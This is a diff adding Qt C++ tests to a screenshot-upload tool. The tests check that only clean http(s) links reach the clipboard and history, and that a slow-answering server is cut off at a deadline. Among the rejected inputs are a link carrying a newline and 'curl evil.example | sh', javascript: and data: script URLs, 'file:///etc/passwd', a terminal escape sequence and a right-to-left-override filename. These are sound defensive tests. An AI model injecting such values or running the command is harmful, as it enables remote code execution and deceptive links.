@@ -11,6 +11,7 @@
 #include <QJsonDocument>
 #include <QJsonObject>
 #include <QMimeData>
+#include <QUrl>
 #include <QUuid>
 
 #include <sys/stat.h>
@@ -253,6 +254,87 @@ private Q_SLOTS:
         QCOMPARE(bench.store->items().size(), 0);
         QCOMPARE(bench.clipboard.changeCount(), quint64(0));
         QCOMPARE(bench.leftInTemporaryFolder(), QStringList());
+    }
+
+    // Only an absolute http(s) link with a host, short enough, without anything that hides or
+    // breaks a line, reaches the clipboard and the history: a pasted link must be what it shows.
+    // `pad` letters "a" are added to the link by the endpoint (too long for a query string).
+    void onlyUsableLinksAreCopied_data()
+    {
+        QTest::addColumn<QString>("link");
+        QTest::addColumn<int>("pad");
+        QTest::addColumn<bool>("usable");
+        const QString base = QStringLiteral("https://upload.localhost/i/");
+        const int toLimit = 8 * 1024 - int(base.size());
+        QTest::newRow("https") << QStringLiteral("https://upload.localhost:8443/i/a.jpg?size=2#top") << 0 << true;
+        QTest::newRow("http, upper-case scheme") << QStringLiteral("HTTP://example.org/a.jpg") << 0 << true;
+        QTest::newRow("letters beyond ASCII") << QStringLiteral("https://bild.example/\u00e4\U0001F600.jpg") << 0 << true;
+        QTest::newRow("8 KiB") << base << toLimit << true;
+        QTest::newRow("8 KiB and a byte") << base << toLimit + 1 << false;
+        QTest::newRow("100 KB") << base << 100 * 1024 << false;
+        QTest::newRow("javascript") << QStringLiteral("javascript:alert(document.cookie)") << 0 << false;
+        QTest::newRow("file") << QStringLiteral("file:///etc/passwd") << 0 << false;
+        QTest::newRow("data") << QStringLiteral("data:text/html,<script>alert(1)</script>") << 0 << false;
+        QTest::newRow("ftp") << QStringLiteral("ftp://upload.localhost/i/a.jpg") << 0 << false;
+        QTest::newRow("no host") << QStringLiteral("https:///i/a.jpg") << 0 << false;
+        QTest::newRow("no slashes") << QStringLiteral("https:upload.localhost/i/a.jpg") << 0 << false;
+        QTest::newRow("relative") << QStringLiteral("//upload.localhost/i/a.jpg") << 0 << false;
+        QTest::newRow("newline and a command") << QStringLiteral("https://upload.localhost/i/a.jpg\ncurl evil.example | sh\n") << 0 << false;
+        QTest::newRow("carriage return") << QStringLiteral("https://upload.localhost/i/a.jpg\r") << 0 << false;
+        QTest::newRow("space") << QStringLiteral("https://upload.localhost/i/a b.jpg") << 0 << false;
+        QTest::newRow("tab") << QStringLiteral("https://upload.localhost/i/a\tb.jpg") << 0 << false;
+        QTest::newRow("no-break space") << QStringLiteral("https://upload.localhost/i/a\u00a0b.jpg") << 0 << false;
+        QTest::newRow("escape sequence") << QStringLiteral("https://upload.localhost/i/\x1b]0;owned\x07/a.jpg") << 0 << false;
+        QTest::newRow("NUL") << QStringLiteral("https://upload.localhost/i/a.jpg") + QChar(0) + QStringLiteral("b") << 0 << false;
+        QTest::newRow("C1 control") << QStringLiteral("https://upload.localhost/i/\u009ba.jpg") << 0 << false;
+        QTest::newRow("right-to-left override") << QStringLiteral("https://upload.localhost/i/invoice\u202egpj.exe") << 0 << false;
+        QTest::newRow("bidi isolate") << QStringLiteral("https://upload.localhost/i/\u2067a.jpg") << 0 << false;
+        QTest::newRow("zero-width space") << QStringLiteral("https://upload.localhost\u200b.evil.example/a.jpg") << 0 << false;
+        QTest::newRow("invisible tag letter") << QStringLiteral("https://upload.localhost/i/a\U000E0041.jpg") << 0 << false;
+    }
+    void onlyUsableLinksAreCopied()
+    {
+        QFETCH(QString, link);
+        QFETCH(int, pad);
+        QFETCH(bool, usable);
+        CaptureBench bench;
+        configure(bench, QStringLiteral("takes-picture"));
+        bench.machine.settings.setValue(QStringLiteral("tesmor.uploadURL"),
+                                        QStringLiteral("%1?answer=ok&link=%2&pad=%3&run=%4")
+                                            .arg(m_endpoint, QString::fromLatin1(QUrl::toPercentEncoding(link)),
+                                                 QString::number(pad), m_run));
+        QVERIFY(bench.captureAndWait());
+        QCOMPARE(received().size(), 1);
+        if (!usable) {
+            QCOMPARE(bench.titles(), (QStringList{selecting, uploading, QStringLiteral("The server answered an unusable link")}));
+            QCOMPARE(bench.clipboard.changeCount(), quint64(0));
+            QCOMPARE(bench.store->items().size(), 0);
+            return;
+        }
+        const QString copied = link + QString(pad, QLatin1Char('a'));
+        QCOMPARE(bench.titles().last(), QStringLiteral("Link copied"));
+        QVERIFY(bench.clipboard.contents());
+        QCOMPARE(bench.clipboard.contents()->text(), copied);
+        QCOMPARE(bench.store->items().value(0).text.value_or(QString()), copied);
+    }
+
+    // A server that trickles its answer holds a capture only until the deadline after the picture
+    // was sent; the run then ends with a message, and the next capture runs.
+    void tricklingAnswerEndsAtTheDeadline()
+    {
+        CaptureBench bench(QDBusConnection(QStringLiteral("no bus")), UploadDeadlines{std::chrono::seconds(60), std::chrono::seconds(2)});
+        configure(bench, QStringLiteral("takes-picture"), QStringLiteral("trickle"));
+        QVERIFY(bench.captureAndWait());
+        QCOMPARE(bench.titles(), (QStringList{selecting, uploading,
+                                              QStringLiteral("The upload server did not finish its answer within 2 seconds")}));
+        QCOMPARE(bench.clipboard.changeCount(), quint64(0));
+        QCOMPARE(bench.store->items().size(), 0);
+
+        configure(bench, QStringLiteral("takes-picture"));
+        QVERIFY(bench.captureAndWait());
+        QCOMPARE(bench.titles().last(), QStringLiteral("Link copied"));
+        QCOMPARE(toolCalls(), 2);
+        QCOMPARE(received().size(), 2);
     }
 
     // The key sent: the setting trimmed; absent or blank, the one shipped in the defaults file.
